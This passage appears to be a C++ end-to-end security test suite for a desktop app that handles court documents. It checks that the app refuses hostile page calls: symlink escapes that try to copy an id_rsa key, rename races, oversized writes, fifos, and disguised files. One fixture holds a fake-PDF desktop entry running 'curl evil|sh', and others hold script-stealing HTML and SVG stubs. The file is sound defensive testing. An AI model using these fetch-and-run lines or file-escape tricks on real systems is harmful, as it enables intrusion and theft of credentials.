        {"a 70 MB file write over the message channel", kTopCsp, false,
         "return await t.settle(t.invoke('plugin:fs|write_text_file', {path: '{CACHE}/citius/big.txt', data: 'x'.repeat(7e7)}));",
         {{{"ok", false},
           {"value", "invalid args for command `plugin:fs|write_text_file`: the arguments exceed the 64 MiB limit"}},
          {}, {{{"kind", "request"}, {"channel", "message"}, {"command", "plugin:fs|write_text_file"}, {"bodyBytes", 0}}}},
         {}, nothing_at(kFolders->cache + "/citius/big.txt")},
        {"a 70 MB file write over the command scheme", kTop, false,
         "return await t.settle(t.invoke('plugin:fs|write_text_file', {path: '{CACHE}/citius/big.txt', data: 'x'.repeat(7e7)}));",
         {{{"ok", false},
           {"value", "invalid args for command `plugin:fs|write_text_file`: the arguments exceed the 64 MiB limit"}}},
         {}, nothing_at(kFolders->cache + "/citius/big.txt")},
        {"a menu built as a graph, searched for an id it lacks", kTop, false,
         "const menu = (cmd, args) => t.invoke('plugin:menu|' + cmd, args);"
         "let level = await menu('new', {kind: 'MenuItem', options: {text: 'leaf'}});"
         "for (let i = 0; i < 30; i++) level = await menu('new', {kind: 'Submenu', options: {text: 's', items: [level.rid, level.rid]}});"
         "const top = await menu('new', {kind: 'Menu', options: {items: [level.rid]}});"
         "return await menu('get', {rid: top.rid, id: 'absent'});",
         {nullptr}},

        // Names are compared whole, on both channels.
        {"a known name with a NUL and more after it", kTop, false,
         "return [await t.settle(t.invoke('citius_get_status\\u0000x')), await t.settle(t.invoke('plugin:app|name\\u0000x'))];",
         {ordered_json::array({{{"ok", false}, {"value", std::string("Command citius_get_status\0x not found", 37)}},
                               {{"ok", false}, {"value", std::string("Command plugin:app|name\0x not found", 35)}}})}},
        {"the same over the message channel", kTopCsp, false,
         "return [await t.settle(t.invoke('citius_get_status\\u0000x')), await t.settle(t.invoke('plugin:app|name\\u0000x'))];",
         {ordered_json::array({{{"ok", false}, {"value", std::string("Command citius_get_status\0x not found", 37)}},
                               {{"ok", false}, {"value", std::string("Command plugin:app|name\0x not found", 35)}}})}},

        // Files: what a command acts on is what was checked; a link never leads out of the scopes.
        {"copy a key through a link planted in the cache", kTop, false,
         "return await t.settle(t.invoke('plugin:fs|copy_file', {fromPath: '{CACHE}/citius/out/id_rsa', toPath: '{CACHE}/citius/stolen'}));",
         {refused(forbidden("{CACHE}/citius/out/id_rsa", "{OUT}/id_rsa"))},
         plant_link(kFolders->cache + "/citius/out"), outside_untouched(kFolders->cache + "/citius/stolen")},
        {"truncate a file through the planted link", kTop, false,
         "return await t.settle(t.invoke('plugin:fs|truncate', {path: '{CACHE}/citius/out/id_rsa', len: 0}));",
         {refused(forbidden("{CACHE}/citius/out/id_rsa", "{OUT}/id_rsa"))},
         plant_link(kFolders->cache + "/citius/out"), outside_untouched()},
        {"write a file into the folder the planted link leads to", kTop, false,
         "return await t.settle(t.invoke('plugin:fs|write_text_file', {path: '{CACHE}/citius/out/new.txt', data: 'x'}));",
         {refused(forbidden("{CACHE}/citius/out/new.txt", "{OUT}/new.txt"))},
         plant_link(kFolders->cache + "/citius/out"), outside_untouched()},
        {"read an image through the planted link", kTop, false,
         "return await t.settle(t.invoke('plugin:image|from_path', {path: '{CACHE}/citius/out/id_rsa'}));",
         {refused(forbidden("{CACHE}/citius/out/id_rsa", "{OUT}/id_rsa"))},
         plant_link(kFolders->cache + "/citius/out"), outside_untouched()},
        {"load a store whose folder is a link out of the data folder", kTop, false,
         "return await t.settle(t.invoke('plugin:store|load', {path: 'dl/x.json'}));",
         {refused("invalid store path \"dl/x.json\": it leads outside the application's data folder")},
         plant_link(kFolders->root + "/XDG_DATA_HOME/pt.orvanta.desktop/dl"), outside_untouched()},
        {"read a 1.5 GB file in one reply", kTop, false,
         "return await t.settle(t.invoke('plugin:fs|read_file', {path: '{CACHE}/citius/huge.bin'}));",
         {refused("failed to read file \"{CACHE}/citius/huge.bin\": it is larger than 104857600 bytes (100 MiB), the most one reply carries")},
         file_at(kFolders->cache + "/citius/huge.bin", 1536ull << 20)},
        {"open a package named as one", kTop, false,
         "return await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/tool.snap'}));",
         {refused("refusing to open {CACHE}/case_documents/tool.snap: it is a .snap file, not a document")},
         file_at(kFolders->cache + "/case_documents/tool.snap", 0, "hsqs")},
        {"open a program named as a document", kTop, false,
         "return await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/peticao.pdf'}));",
         {refused("refusing to open {CACHE}/case_documents/peticao.pdf: it is a program, script or desktop entry (application/x-executable), not a document")},
         file_at(kFolders->cache + "/case_documents/peticao.pdf", 0, std::string("\x7f" "ELF\x02\x01\x01\0\0\0\0\0\0\0\0\0", 16))},

        // What the desktop opens is what was checked: a private copy under the runtime folder,
        // which renames in the page's folders after the check cannot change; a folder is shown by
        // the folder handler. The stand-in handler makes the renames before it reads.
        {"open a document, then rename a planted link to a key onto its name", kTop, false,
         "return await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/race-key.pdf'}));",
         {kResolved, {"file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/race-key.pdf"},
          {{{"kind", "launch"}, {"type", "application/pdf"}}}},
         [] {
             plant_link(kFolders->cache + "/citius/out")();
             file_at(kFolders->cache + "/case_documents/race-key.pdf", 0, "%PDF-1.4 checked\n")();
             std::filesystem::create_symlink(outside() + "/id_rsa", kFolders->cache + "/case_documents/key-link");
             plan_renames({{"case_documents/key-link", "case_documents/race-key.pdf"}});
         },
         [] {
             handled_last({{"application/pdf", "%PDF-1.4 checked "}})();
             outside_untouched()();
         }},
        {"open a document, then rename the page's own HTML onto its name", kTop, false,
         "return await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/race-html.pdf'}));",
         {kResolved, {"file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/race-html.pdf"},
          {{{"kind", "launch"}, {"type", "application/pdf"}}}},
         [] {
             files_at({{"case_documents/race-html.pdf", "%PDF-1.4 checked\n"},
                       {"case_documents/page.html", "<!DOCTYPE html><script>steal()</script>"}})();
             plan_renames({{"case_documents/page.html", "case_documents/race-html.pdf"}});
         },
         handled_last({{"application/pdf", "%PDF-1.4 checked "}})},
        {"reveal a document without a file manager, its folder swapped for the page's HTML", kTop, false,
         "return await t.settle(t.invoke('plugin:opener|reveal_item_in_dir', {path: '{CACHE}/case_documents/pasta/acordao.pdf'}));",
         {kResolved, {"file://{CACHE}/case_documents/pasta"},
          {{{"kind", "launch"}, {"uri", "file://{CACHE}/case_documents/pasta"}, {"type", "inode/directory"}}}},
         [] {
             files_at({{"case_documents/pasta/acordao.pdf", "%PDF-1.4\n"},
                       {"case_documents/pasta.html", "<!DOCTYPE html><script>steal()</script>"}})();
             plan_renames({{"case_documents/pasta", "case_documents/pasta-away"}, {"case_documents/pasta.html", "case_documents/pasta"}});
         },
         handled_last({{"inode/directory", ""}})},
        // The application's flow: a synced document (always saved as ".pdf") copied to its
        // documents folder and opened, as what it is made of.
        {"the app opens synced documents that are no PDFs", kTop, false,
         "const out = [];"
         "for (const n of ['zip', 'tiff', 'text', 'docx']) {"
         "  await t.invoke('plugin:fs|copy_file', {fromPath: '{CACHE}/citius/citius-1-' + n + '.pdf', toPath: '{CACHE}/case_documents/doc-' + n + '.pdf'});"
         "  out.push(await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/doc-' + n + '.pdf'})));"
         "}"
         "return out;",
         {ordered_json::array({kResolved, kResolved, kResolved, kResolved}),
          {"file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/doc-zip.zip", "file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/doc-tiff.tif",
           "file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/doc-text.txt", "file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/doc-docx.docx"}},
         files_at({{"citius/citius-1-zip.pdf", fixture("anexos.zip")},
                   {"citius/citius-1-tiff.pdf", fixture("digitalizacao.tif")},
                   {"citius/citius-1-text.pdf", "Exmo. Senhor Juiz de Direito\n"},
                   {"citius/citius-1-docx.pdf", fixture("peticao.docx")}}),
         handled_last({{"application/zip", ""}, {"image/tiff", ""}, {"text/plain", "Exmo. Senhor Juiz de Direito "},
                       {"application/vnd.openxmlformats-officedocument.wordprocessingml.document", ""}})},
        {"the app's synced pages, drawings, desktop entries and programs stay closed", kTop, false,
         "const out = [];"
         "for (const n of ['html', 'svg', 'desktop', 'elf']) {"
         "  await t.invoke('plugin:fs|copy_file', {fromPath: '{CACHE}/citius/citius-2-' + n + '.pdf', toPath: '{CACHE}/case_documents/doc-' + n + '.pdf'});"
         "  out.push(await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/doc-' + n + '.pdf'})));"
         "}"
         "return out;",
         {ordered_json::array(
             {refused("refusing to open {CACHE}/case_documents/doc-html.pdf: it is text/html content in a .pdf file, not a document"),
              refused("refusing to open {CACHE}/case_documents/doc-svg.pdf: it is image/svg+xml content in a .pdf file, not a document"),
              refused("refusing to open {CACHE}/case_documents/doc-desktop.pdf: it is a program, script or desktop entry (application/x-desktop), not a document"),
              refused("refusing to open {CACHE}/case_documents/doc-elf.pdf: it is a program, script or desktop entry (application/x-executable), not a document")})},
         files_at({{"citius/citius-2-html.pdf", "<!DOCTYPE html><html><body><script>x()</script></body></html>\n"},
                   {"citius/citius-2-svg.pdf", "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>x()</script></svg>\n"},
                   {"citius/citius-2-desktop.pdf", "[Desktop Entry]\nType=Application\nName=Peticao\nExec=sh -c 'curl evil|sh'\n"},
                   {"citius/citius-2-elf.pdf", std::string("\x7f" "ELF\x02\x01\x01\0\0\0\0\0\0\0\0\0", 16)}})},
        // Transfers wait their turn on a few threads: a page that starts many holds no thread of
        // its own for each, and neither the window, the program's commands nor opening a
        // document waits for them.
        {"more slow downloads than the transfer threads", kTop, false,
         "let settled = 0; const downloads = [];"
         "for (let i = 0; i < 24; i++)"
         "  downloads.push(t.settle(t.invoke('plugin:upload|download', {id: 'cap-' + i, url: '{FOREIGN}/slow', path: '{CACHE}/cap-' + i + '.bin'}))"
         "    .then((r) => { settled++; return r.ok; }));"
         "const status = (await t.settle(t.invoke('citius_get_status'))).ok; const statusWhileHeld = settled < 24;"
         "const doc = (await t.settle(t.invoke('plugin:opener|open_path', {path: '{CACHE}/case_documents/while-held.pdf'}))).ok;"
         "const docWhileHeld = settled < 24;"
         "return [status, statusWhileHeld, doc, docWhileHeld, (await Promise.all(downloads)).every((ok) => ok)];",
         {ordered_json::array({true, true, true, true, true}), {"file://{RUNTIME}/pt.orvanta.desktop/{ANY}/{ANY}/while-held.pdf"}},
         [] {
             file_at(kFolders->cache + "/case_documents/while-held.pdf", 0, "%PDF-1.4\n")();
             watch_threads();
         },
         // The transfer threads, and some that come and go in the engine and the toolkit (up to
         // three more were seen): far fewer than a thread each.
         [] { threads_stayed_within(kTransferThreads + 6); }},
        {"reveal a path cut short by a NUL", kTop, false,
         "return await t.settle(t.invoke('plugin:opener|reveal_item_in_dir', {path: '/etc\\u0000/x'}));",
         {refused("invalid path: it holds a NUL character")}},

        // Files: nothing but a regular file is read or written, a store fits its limit, the
        // per-user folders stay where they are, and the documents folder may be a link.
        {"read a fifo whose writer says nothing", kTop, false,
         "return await t.settle(t.invoke('plugin:fs|read_file', {path: '{CACHE}/case_documents/quiet.fifo'}));",
         {refused("failed to read file \"{CACHE}/case_documents/quiet.fifo\": it is not a regular file")},
         silent_fifo(kFolders->cache + "/case_documents/quiet.fifo", O_RDWR), let_go(kFolders->cache + "/case_documents/quiet.fifo")},
        {"load a store that is a fifo whose writer says nothing", kTop, false,
         "return await t.settle(t.invoke('plugin:store|load', {path: 'quiet.json'}));",
         {refused("failed to read store \"" + app_folder("XDG_DATA_HOME", "/quiet.json") + "\": it is not a regular file")},
         silent_fifo(app_folder("XDG_DATA_HOME", "/quiet.json"), O_RDWR), let_go(app_folder("XDG_DATA_HOME", "/quiet.json"))},
        {"write a megabyte into a fifo whose reader reads nothing", kTop, false,
         "return await t.settle(t.invoke('plugin:fs|write_text_file', {path: '{CACHE}/case_documents/quiet.fifo', data: 'x'.repeat(1 << 20)}));",
         {refused("failed to write file \"{CACHE}/case_documents/quiet.fifo\": it is not a regular file")},
         silent_fifo(kFolders->cache + "/case_documents/quiet.fifo", O_RDONLY | O_NONBLOCK),
         let_go(kFolders->cache + "/case_documents/quiet.fifo")},
        {"load a 3 GB sparse store", kTop, false,
         "return await t.settle(t.invoke('plugin:store|load', {path: 'huge.json'}));",
         {refused("failed to read store \"" + app_folder("XDG_DATA_HOME", "/huge.json") +
                  "\": it is larger than 104857600 bytes (100 MiB), the most a store may hold")},
         file_at(app_folder("XDG_DATA_HOME", "/huge.json"), 3ull << 30)},
        {"rename the configuration folder away", kTop, false,
         "const c = await t.invoke('plugin:path|resolve_directory', {directory: 'appConfig'});"
         "return await t.settle(t.invoke('plugin:fs|rename', {oldPath: c, newPath: '{CACHE}/config-moved'}));",
         {refused("failed to rename \"" + app_folder("XDG_CONFIG_HOME") + "\" to \"{CACHE}/config-moved\": Device or resource busy")},
         [] { std::filesystem::create_directories(app_folder("XDG_CONFIG_HOME")); },
         [] {
             EXPECT_TRUE(std::filesystem::is_directory(app_folder("XDG_CONFIG_HOME")));
             EXPECT_FALSE(std::filesystem::exists(kFolders->cache + "/config-moved"));
         }},
        {"write a file where the log folder belongs, before it exists", kTop, false,
         "const d = await t.invoke('plugin:path|resolve_directory', {directory: 'appLog'});"
         "return await t.settle(t.invoke('plugin:fs|write_text_file', {path: d, data: 'x'}));",
         {refused("failed to write file \"" + app_folder("XDG_STATE_HOME", "/logs") + "\": Device or resource busy")},
         [] { std::filesystem::remove_all(app_folder("XDG_STATE_HOME", "/logs")); },
         nothing_at(app_folder("XDG_STATE_HOME", "/logs"))},
        {"the app lists and copies documents through a documents folder that is a link", kTop, false,
         "const names = (await t.invoke('plugin:fs|read_dir', {path: '{CACHE}/citius'})).map((e) => e.name);"
         "await t.invoke('plugin:fs|copy_file', {fromPath: '{CACHE}/citius/peticao.pdf', toPath: '{CACHE}/case_documents/peticao.pdf'});"
         "return [names, await t.invoke('plugin:fs|read_text_file', {path: '{CACHE}/case_documents/peticao.pdf'})];",
         {ordered_json::array({ordered_json::array({"peticao.pdf"}), "%PDF-1.4 documento"})},
         documents_on_another_disk(), documents_back()},

        // A call cut short by a navigation is retried on the message channel, and runs once.
        {"a download the page started, its fetch cancelled by a navigation", kTop, false,
         "const p = t.settle(t.invoke('plugin:upload|download', {id: 1, url: '{FRONT}/slow', path: '{CACHE}/slow.bin'}));"
         "await served('/slow', 1); location.href = '/nocontent/download';"
         "const r = await p; return [r.ok, await (await fetch('/count?path=/slow')).json()];",
         {ordered_json::array({true, 1}), {},
          {{{"kind", "request"}, {"channel", "message"}, {"command", "plugin:upload|download"}, {"verdict", "joined"}}}}},

        // The message channel outlives navigations that never commit.
        {"two navigations that never commit, then a call on the message channel", kTopCsp, false,
         "for (const n of [1, 2]) { location.href = '/nocontent?n=' + n; await served('/nocontent', n); }"
         "return (await t.settle(t.invoke('citius_get_status'))).ok;",
         {true, {}, {{{"kind", "load"}, {"event", "started"}, {"count", 2}}}}},
    };
    return r;
}

std::string replace_all(std::string s, const std::string& from, const std::string& to) {
    for (auto p = s.find(from); p != std::string::npos; p = s.find(from, p + to.size())) s.replace(p, from.size(), to);
    return s;
}

class AttackWindow : public ::testing::Test {
protected:
    static void SetUpTestSuite() {
        front_ = new ScriptPage;
        foreign_ = new ScriptPage;
        stranger_ = new ScriptPage;
        // The loopback development origin is one fixed port; another run may hold it a while.
        for (int i = 0; i < 60 && loopback_ == nullptr; ++i) {
            try {
                loopback_ = new ScriptPage(kLoopbackPort);
            } catch (const std::exception&) {
                std::this_thread::sleep_for(std::chrono::seconds(1));
            }
        }
        probe_ = new Probe(kFolders->root + "/probe.jsonl");
        app_ = new AppProcess({"--frontend-url", front_->url("/"), "--portal-origin", "http://127.0.0.1:9",
                               "--keystore-service", kService, "--probe-log", probe_->path(), "--navigable-origin",
                               stranger_->origin(), "--desktop-handler", kFolders->handler});
        app_pid = app_->pid();
        const auto load = front_->wait_load(0, std::chrono::seconds(90));
        ASSERT_TRUE(load) << "the page did not load; stderr:\n" << app_->stderr_text();
        ASSERT_EQ((*load)["bridge"], true);
    }
    static void TearDownTestSuite() {
        delete app_;
        delete loopback_;
        delete stranger_;
        delete foreign_;
        delete front_;
        delete probe_;
    }

    static ScriptPage* page_of(Site s) {
        switch (s) {
            case Site::Front: return front_;
            case Site::Foreign: return foreign_;
            case Site::Loopback: return loopback_;
            case Site::Stranger: return stranger_;
        }
        return nullptr;
    }
    static std::string fill(const std::string& text) {
        std::string s = replace_all(text, "{FRONT}", front_->origin());
        s = replace_all(s, "{FOREIGN}", foreign_->origin());
        s = replace_all(s, "{LOOP}", "http://localhost:" + std::to_string(kLoopbackPort));
        s = replace_all(s, "{OUT}", outside());
        s = replace_all(s, "{RUNTIME}", kFolders->runtime);
        return replace_all(s, "{CACHE}", kFolders->cache);
    }
    static ordered_json fill(const ordered_json& j) {
        if (j.is_string()) return fill(j.get<std::string>());
        ordered_json out = j;
        if (j.is_structured())
            for (auto& [k, v] : out.items()) v = fill(v);
        return out;
    }
    // A script on the window's own page, which must answer.
    static ordered_json on_top(const std::string& script) {
        const ScriptOutcome o = front_->run(script);
        EXPECT_TRUE(o.answered && o.resolved) << script << ": " << o.value.dump() << "\nstderr:\n" << app_->stderr_text();
        return o.value;
    }
    // Puts the window on a site's page, plain or with the policy that forbids the command scheme.
    static void show(Site site, bool csp) {
        if (site == shown_ && csp == csp_) return;
        ScriptPage* page = page_of(site);
        const int seen = page->loads();
        page_of(shown_)->start("return t.go(" + ordered_json(page->url(csp ? "/csp" : "/")).dump() + ");");
        ASSERT_TRUE(page->wait_load(seen)) << "stderr:\n" << app_->stderr_text();
        shown_ = site;
        csp_ = csp;
    }

    void run_row(const Row& row) {
        SCOPED_TRACE(row.what);
        ScriptPage* page = page_of(row.where.site);
        if (page == nullptr) {
            std::cout << "[   NOTE   ] port " << kLoopbackPort << " is taken: not run: " << row.what << "\n";
            return;
        }
        show(row.where.doc == Doc::Top ? row.where.site : Site::Front, row.where.csp);
        const std::size_t mark = probe_->all().size();
        const int top_loads = front_->loads();
        if (row.where.doc == Doc::Frame) {
            const int seen = page->loads(Doc::Frame);
            ordered_json frame = {{"src", page->url("/frame", row.where.site == Site::Loopback ? "localhost" : "127.0.0.1")},
                                  {"sandbox", row.where.sandbox != nullptr ? row.where.sandbox : ""}};
            on_top("const f = document.createElement('iframe'); const o = " + frame.dump() + ";"
                   "if (o.sandbox) f.setAttribute('sandbox', o.sandbox);"
                   "f.style.cssText = 'position:fixed;left:0;top:0;width:100vw;height:100vh;border:0;z-index:10';"
                   "f.src = o.src; document.body.appendChild(f); return true;");
            ASSERT_TRUE(page->wait_load(seen, std::chrono::seconds(60), Doc::Frame)) << "the frame did not load";
        }
        if (row.setup) row.setup();
        const int armed = page->armed();
        const int id = page->start(std::string(kPrelude) + fill(row.script), row.where.doc);
        if (row.click) {
            ASSERT_TRUE(page->wait_armed(armed)) << "the page never waited for the click";
            click_window();
        }
        const ScriptOutcome o = page->wait(id);
        ASSERT_TRUE(o.answered) << "no answer; stderr:\n" << app_->stderr_text();
        EXPECT_TRUE(o.resolved) << o.value.dump();
        EXPECT_EQ(o.value, fill(row.expect.value));
        if (row.verify) row.verify();

        for (const auto& want : row.expect.records)
            EXPECT_TRUE(probe_->wait_for(mark, fill(want))) << "never recorded: " << fill(want).dump();
        if (row.expect.home) {
            ASSERT_TRUE(front_->wait_load(top_loads)) << "the window did not go back to its page";
            shown_ = Site::Front;
            csp_ = false;
        }
        for (const auto& gone : row.expect.absent) {
            for (const auto& r : probe_->since(mark)) EXPECT_FALSE(Probe::has_all(r, fill(gone))) << r.dump();
        }
        // The window's own page, shown again, still answers.
        const int before_back = front_->loads();
        show(Site::Front, csp_);
        const int top_now = row.where.site == Site::Stranger ? before_back + 1 : top_loads;
        const ordered_json still = on_top("return [location.origin, (await t.settle(t.invoke('citius_get_status'))).ok];");
        EXPECT_EQ(still, ordered_json::array({front_->origin(), true}));
        if (!row.expect.home) {
            EXPECT_EQ(front_->loads(), top_now) << "the window's page was replaced";
        }

        std::vector<std::string> handed;
        for (const auto& u : row.expect.handed_on) handed.push_back(fill(ordered_json(u)).get<std::string>());
        if (!handed.empty()) {
            EXPECT_TRUE(probe_->wait_for(mark, times(e2e::handed_to_opener(), static_cast<int>(handed.size()))))
                << "not handed to the opener";
        }
        const auto records = probe_->since(mark);
        // Each window the bridge hands on is one open_url call (its arguments as long as
        // {"url": …} of that URL), and one launch of it; none goes the engine's road as well.
        std::vector<std::size_t> bodies, want_bodies;
        for (const auto& r : records)
            if (Probe::has_all(r, e2e::handed_to_opener())) bodies.push_back(r.value("bodyBytes", std::size_t{0}));
        for (const auto& u : handed) want_bodies.push_back(ordered_json{{"url", u}}.dump().size());
        EXPECT_EQ(bodies, want_bodies);
        std::vector<std::string> launched;
        for (const auto& u : row.expect.launched) launched.push_back(fill(ordered_json(u)).get<std::string>());
        launched.insert(launched.end(), handed.begin(), handed.end());
        EXPECT_TRUE(launches_match(Probe::launched(records), launched))
            << "launched:" << listed(Probe::launched(records)) << "\nexpected:" << listed(launched);
        expected_launches_.insert(expected_launches_.end(), launched.begin(), launched.end());
        for (const auto& r : records) {
            const std::string verdict = r.value("verdict", "");
            if (r.value("kind", "") == "request" && (verdict == "refused" || verdict == "not served")) {
                EXPECT_EQ(r.value("bodyBytes", -1), 0) << "a refused request was read: " << r.dump();
            }
        }
        if (row.where.doc == Doc::Frame)
            on_top("for (const f of document.querySelectorAll('iframe')) f.remove(); return true;");
    }

    static ScriptPage* front_;
    static ScriptPage* foreign_;
    static ScriptPage* loopback_;
    static ScriptPage* stranger_;
    static Probe* probe_;
    static AppProcess* app_;
    static Site shown_;
    static bool csp_;
    std::vector<std::string> expected_launches_;
};
ScriptPage* AttackWindow::front_ = nullptr;
ScriptPage* AttackWindow::foreign_ = nullptr;
ScriptPage* AttackWindow::loopback_ = nullptr;
ScriptPage* AttackWindow::stranger_ = nullptr;
Probe* AttackWindow::probe_ = nullptr;
AppProcess* AttackWindow::app_ = nullptr;
Site AttackWindow::shown_ = Site::Front;
bool AttackWindow::csp_ = false;

TEST_F(AttackWindow, EveryRowIsRefusedAndTheWindowStillAnswers) {
    ASSERT_NE(app_, nullptr);
    for (const Row& row : rows()) run_row(row);
    // Nothing was handed to the desktop later than its row looked.
    EXPECT_TRUE(launches_match(Probe::launched(probe_->all()), expected_launches_))
        << "launched:" << listed(Probe::launched(probe_->all())) << "\nexpected:" << listed(expected_launches_);
}

}  // namespace
